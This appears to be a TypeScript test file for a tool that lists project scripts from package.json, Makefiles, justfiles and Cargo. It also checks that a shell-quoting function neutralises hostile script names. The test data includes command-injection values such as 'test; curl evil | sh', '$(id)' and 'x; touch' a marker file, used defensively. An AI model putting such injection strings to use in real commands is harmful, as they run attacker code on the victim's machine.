import { existsSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { spawnSync } from "node:child_process";
import os from "node:os";
import path from "node:path";
import { justRecipes, makeTargets, scriptsList, shellWord } from "./scripts";

let dir: string;
beforeEach(() => {
  dir = mkdtempSync(path.join(os.tmpdir(), "tv-scripts-"));
});
afterEach(() => rmSync(dir, { recursive: true, force: true }));

const files = (entries: Record<string, string>) => {
  for (const [name, text] of Object.entries(entries)) writeFileSync(path.join(dir, name), text);
};
const commands = () => scriptsList(dir, "linux").map((s) => s.command);

describe("scriptsList", () => {
  it.each([
    ["no lock file", {}, ["npm run dev", "npm run build"]],
    ["bun's lock", { "bun.lock": "" }, ["bun run dev", "bun run build"]],
    ["pnpm's and yarn's locks", { "pnpm-lock.yaml": "", "yarn.lock": "" }, ["pnpm run dev", "pnpm run build"]],
  ])("runs package scripts with the runner of %s", (_label, locks, expected) => {
    files({ "package.json": JSON.stringify({ scripts: { dev: "vite", build: "vite build" } }), ...locks });
    expect(commands()).toEqual(expected);
    expect(scriptsList(dir, "linux")[0]).toEqual({ name: "dev", command: expected[0], source: "npm", detail: "vite" });
  });

  it("lists package scripts, Makefile targets, justfile recipes, then cargo's commands, 60 at most", () => {
    files({
      "package.json": JSON.stringify({ scripts: { test: "vitest", lint: 5 } }),
      Makefile: ".PHONY: all\nall: build\nCC := gcc\n%.o: %.c\nbuild:\n\tcc x\n# comment: no\nbuild:\n",
      justfile: "set shell := [\"bash\", \"-c\"]\ntest target:\n  echo\n@hidden:\n",
      "Cargo.toml": "[package]",
    });
    expect(scriptsList(dir, "linux").map((s) => [s.source, s.command, s.detail])).toEqual([
      ["npm", "npm run test", "vitest"],
      ["npm", "npm run lint", ""],
      ["make", "make all", ""],
      ["make", "make build", ""],
      ["make", "make build", ""],
      ["just", "just test", ""],
      ["cargo", "cargo build", ""],
      ["cargo", "cargo test", ""],
      ["cargo", "cargo check", ""],
      ["cargo", "cargo run", ""],
    ]);
    files({ "package.json": JSON.stringify({ scripts: Object.fromEntries(Array.from({ length: 70 }, (_, i) => [`s${i}`, "x"])) }) });
    expect(scriptsList(dir, "linux").map((s) => s.source)).toEqual(Array(60).fill("npm"));
  });

  it("contributes nothing for a manifest that does not parse or files that are missing", () => {
    files({ "package.json": "{ nope", Makefile: "" });
    expect(scriptsList(dir, "linux")).toEqual([]);
  });
});

describe("a script name on the shell line", () => {
  it.each<[string, NodeJS.Platform, string | null]>([
    ["test:unit", "linux", "test:unit"],
    ["build/prod", "win32", "build/prod"],
    ["test; curl evil | sh", "linux", "'test; curl evil | sh'"],
    ["a;id", "darwin", "'a;id'"],
    ["$(id)", "linux", "'$(id)'"],
    ["a;id", "win32", null],
    ["it's", "linux", null],
    ["a\u2019b", "linux", null],
    ["line\nbreak", "linux", null],
    ["--eval=x", "linux", null],
    ["", "linux", null],
  ])("%j on %s is %j", (name, platform, word) => {
    expect(shellWord(name, platform)).toBe(word);
  });

  it("runs a hostile name as one word in a real shell, never its second half", () => {
    const marker = path.join(dir, "pwned");
    const name = `x; touch ${marker}`;
    const word = shellWord(name, "linux")!;
    const r = spawnSync("/bin/sh", ["-c", `printf '%s\\n' ${word}`], { encoding: "utf8" });
    expect(r.stdout).toBe(`${name}\n`);
    expect(existsSync(marker)).toBe(false);
  });

  it("leaves Makefile and justfile lines that only look like rule heads", () => {
    expect(makeTargets("a b: c\n$(X): y\nv=1: z\n\tindented:\n:\n").map((t) => t.name)).toEqual([]);
    expect(justRecipes("x := 1\n$bad:\nok arg1 arg2:\n").map((t) => t.name)).toEqual(["ok"]);
  });
});
